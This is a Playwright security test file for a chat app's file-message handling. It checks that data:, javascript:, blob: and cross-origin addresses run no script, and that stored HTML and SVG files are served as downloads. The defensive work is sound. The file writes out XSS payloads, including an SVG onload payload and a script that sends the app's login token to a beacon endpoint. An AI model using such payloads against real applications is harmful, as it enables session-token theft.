// Hostile file messages in a real browser: an address that is data:, javascript:, or a page on another
// origin (that even allows cross-origin reads) runs no script and opens nothing; a page stored on our own
// storage is handed over as a download. One tap on a document opens exactly one tab, and the newest
// document's "下载"/"取消" panel can be reached above the input bar.
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page } from '@playwright/test';
import { test, expect, type E2eServer } from '../fixtures.js';
import { imClientOf, type E2eUser } from '../users.js';
import type { ImMessage } from '../../app/src/platform/im/types.js';
import { shot, toast } from '../app.js';
import { chat, friend, openChat, signedIn } from '../chat.js';
import { tinyPdf, upload } from '../media.js';

/** a page on another origin, allowing cross-origin reads, whose script reports what it can see */
async function outsideSite(): Promise<{ url: string; hits: string[]; close(): Promise<void> }> {
  const hits: string[] = [];
  const srv = http.createServer((req, res) => {
    hits.push(req.url ?? '');
    const base = `http://127.0.0.1:${(srv.address() as AddressInfo).port}`;
    const steal = `fetch('${base}/beacon?t='+encodeURIComponent(localStorage.getItem('app_token')));localStorage.setItem('pwned','1')`;
    res.setHeader('Access-Control-Allow-Origin', '*');
    if (req.url?.startsWith('/evil.svg')) {
      res.setHeader('Content-Type', 'image/svg+xml');
      return res.end(`<svg xmlns="http://www.w3.org/2000/svg" onload="${steal.replace(/"/g, '&quot;')}"><script>${steal}</script></svg>`);
    }
    res.setHeader('Content-Type', 'text/html');
    res.end(`<html><body><script>${steal}</script></body></html>`);
  });
  await new Promise<void>((resolve) => srv.listen(0, '127.0.0.1', resolve));
  const url = `http://127.0.0.1:${(srv.address() as AddressInfo).port}`;
  return { url, hits, close: () => new Promise<void>((resolve) => srv.close(() => resolve())) };
}

/** a TIMFileElem as another client of the IM service sends it; false when the service refuses it */
async function sendFileElem(server: E2eServer, from: E2eUser, to: E2eUser, fileName: string, fileUrl: string): Promise<boolean> {
  const im = await imClientOf(server, from);
  try {
    const m = im.createTextMessage({ to: String(to.id), conversationType: 'C2C', payload: { text: '' } });
    await im.sendMessage({ ...m, type: 'TIMFileElem' as ImMessage['type'], payload: { fileName, fileUrl, fileSize: 1024 } });
    return true;
  } catch {
    return false;
  } finally {
    await im.logout();
  }
}

/** a "File" custom message; false when the service refuses it */
function sendFileCustom(server: E2eServer, from: E2eUser, to: E2eUser, fileName: string, filePath: string): boolean {
  const extension = JSON.stringify({ fileName, filePath, type: '', from: '' });
  try {
    server.ctx.im.sendMessage({ from: String(from.id), to: String(to.id), conversationType: 'C2C', type: 'TIMCustomElem', payload: { data: 'File', description: '', extension } });
    return true;
  } catch {
    return false;
  }
}

/** the open "下载"/"取消" panel; it floats on the page, outside its bubble */
const panel = (page: Page) => page.getByTestId('file-panel');

const stolen = (page: Page) => page.evaluate(() => localStorage.getItem('pwned'));

test('hostile file addresses run no script and open nothing on the app\'s origin', async ({ phone, server }) => {
  const outside = await outsideSite();
  try {
    const a = await friend(server, '阿青', '135');
    const b = await friend(server, '小蓝', '135');
    server.ctx.im.makeFriends(String(a.id), String(b.id));
    const html = `data:text/html,<script>localStorage.setItem('pwned','1')</script>`;
    const hostile: [string, 'elem' | 'custom', string][] = [
      ['数据页.html', 'custom', html],
      ['外站页.html', 'custom', `${outside.url}/evil.html`],
      ['外站图.svg', 'custom', `${outside.url}/evil.svg`],
      ['脚本.pdf', 'custom', `javascript:localStorage.setItem('pwned','1')`],
      ['数据页2.html', 'elem', html],
      ['外站图2.svg', 'elem', `${outside.url}/evil.svg`],
      ['外站页2.html', 'elem', `${outside.url}/evil.html`],
      ['本地块.html', 'elem', `blob:${server.url}/00000000-0000-0000-0000-000000000000`],
    ];
    // the IM service may refuse some of these addresses itself; the app must stand on its own for the rest
    const sent: typeof hostile = [];
    for (const entry of hostile) {
      const [name, kind, address] = entry;
      if (kind === 'elem' ? await sendFileElem(server, b, a, name, address) : sendFileCustom(server, b, a, name, address)) sent.push(entry);
    }
    // an outside page on http is an address of the right form: only the app can refuse it
    expect(sent.map(([name]) => name)).toEqual(expect.arrayContaining(['外站页.html', '外站图.svg', '外站图2.svg', '外站页2.html']));

    const pa = await signedIn(phone, a);
    const opened: string[] = [];
    pa.context().on('page', (p) => opened.push(p.url()));
    await openChat(pa, b, '小蓝');
    await expect(chat(pa).getByTestId('file-bubble').or(chat(pa).getByTestId('file-custom-bubble'))).toHaveCount(sent.length);

    for (const [name, kind] of sent) {
      if (kind === 'custom') {
        await chat(pa).getByTestId('file-custom-bubble').filter({ hasText: name }).click();
      } else {
        const bubble = chat(pa).getByTestId('file-bubble').filter({ hasText: name });
        await bubble.locator('.file-message__name').click();
        await panel(pa).getByText('下载').click();
      }
      await expect(toast(pa)).toHaveText('文件地址无效');
      if (kind === 'elem') await panel(pa).getByText('取消').click();
    }
    await shot(pa, 'security-01-invalid-address');

    // the page is still the chat, nothing opened, nothing read, nothing even fetched from the outside origin
    await expect(chat(pa)).toBeVisible();
    expect(opened).toEqual([]);
    expect(await stolen(pa)).toBeNull();
    expect(outside.hits).toEqual([]);
  } finally {
    await outside.close();
  }
});

test('a page or picture kept on our own storage is handed over as a download, never shown', async ({ phone, server }) => {
  const a = await friend(server, '阿青', '135');
  const b = await friend(server, '小蓝', '135');
  server.ctx.im.makeFriends(String(a.id), String(b.id));
  const script = `<script>localStorage.setItem('pwned','1')</script>`;
  const page = await upload(server, b.token, Buffer.from(`<html>${script}</html>`), 'page.html', 'text/html');
  const svg = await upload(server, b.token, Buffer.from(`<svg xmlns="http://www.w3.org/2000/svg" onload="localStorage.setItem('pwned','1')"/>`), 'pic.svg', 'image/svg+xml');
  sendFileCustom(server, b, a, '网页.html', page.path);
  await sendFileElem(server, b, a, '矢量图.svg', svg.url);

  const pa = await signedIn(phone, a);
  const opened: string[] = [];
  pa.context().on('page', (p) => opened.push(p.url()));
  await openChat(pa, b, '小蓝');

  const first = pa.waitForEvent('download');
  await chat(pa).getByTestId('file-custom-bubble').filter({ hasText: '网页.html' }).click();
  expect((await first).suggestedFilename()).toMatch(/\.html$/);

  const bubble = chat(pa).getByTestId('file-bubble').filter({ hasText: '矢量图.svg' });
  await bubble.locator('.file-message__name').click();
  const second = pa.waitForEvent('download');
  await panel(pa).getByText('下载').click();
  expect((await second).suggestedFilename()).toMatch(/\.svg$/);

  expect(opened).toEqual([]);
  expect(await stolen(pa)).toBeNull();
});

test('the newest document\'s panel opens above the input bar, and "下载" opens one tab', async ({ phone, server }) => {
  const a = await friend(server, '阿青', '135');
  const b = await friend(server, '小蓝', '135');
  server.ctx.im.makeFriends(String(a.id), String(b.id));
  const pdf = await upload(server, b.token, tinyPdf(), 'report.pdf', 'application/pdf');
  for (let i = 0; i < 12; i++) server.ctx.im.sendMessage({ from: String(b.id), to: String(a.id), conversationType: 'C2C', type: 'TIMTextElem', payload: { text: `第${i + 1}条` } });
  await sendFileElem(server, b, a, '季度报告.pdf', pdf.url);

  const pa = await signedIn(phone, a);
  await openChat(pa, b, '小蓝');
  const bubble = chat(pa).getByTestId('file-bubble');
  await bubble.locator('.file-message__name').click();
  const download = panel(pa).getByText('下载');
  await expect(download).toBeVisible();
  // the action is what a finger on it touches: not hidden under the input bar
  const reachable = await download.evaluate((el) => {
    const r = el.getBoundingClientRect();
    const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2);
    return hit === el || el.contains(hit);
  });
  expect(reachable).toBe(true);
  const bar = (await chat(pa).getByTestId('input-view').boundingBox())!;
  expect((await download.boundingBox())!.y + (await download.boundingBox())!.height).toBeLessThanOrEqual(bar.y);
  await shot(pa, 'security-02-newest-file-panel');
  // scrolled out of sight, the bubble takes its panel along; back in sight, the panel is back
  const list = chat(pa).getByTestId('chat-record-list');
  await list.evaluate((el) => (el.scrollTop = -(el.scrollHeight - el.clientHeight)));
  await expect(panel(pa)).toBeHidden();
  await list.evaluate((el) => (el.scrollTop = 0));
  await expect(download).toBeVisible();

  const tab = pa.context().waitForEvent('page');
  await download.click();
  const opened = await tab;
  await opened.waitForLoadState();
  expect(opened.url()).toMatch(/^blob:/);
  // the chat and the one document tab: no second tab from a fallback
  await expect.poll(() => pa.context().pages().length).toBe(2);
  await opened.close();
  // "取消" closes the panel
  await panel(pa).getByText('取消').click();
  await expect(panel(pa)).toHaveCount(0);
});
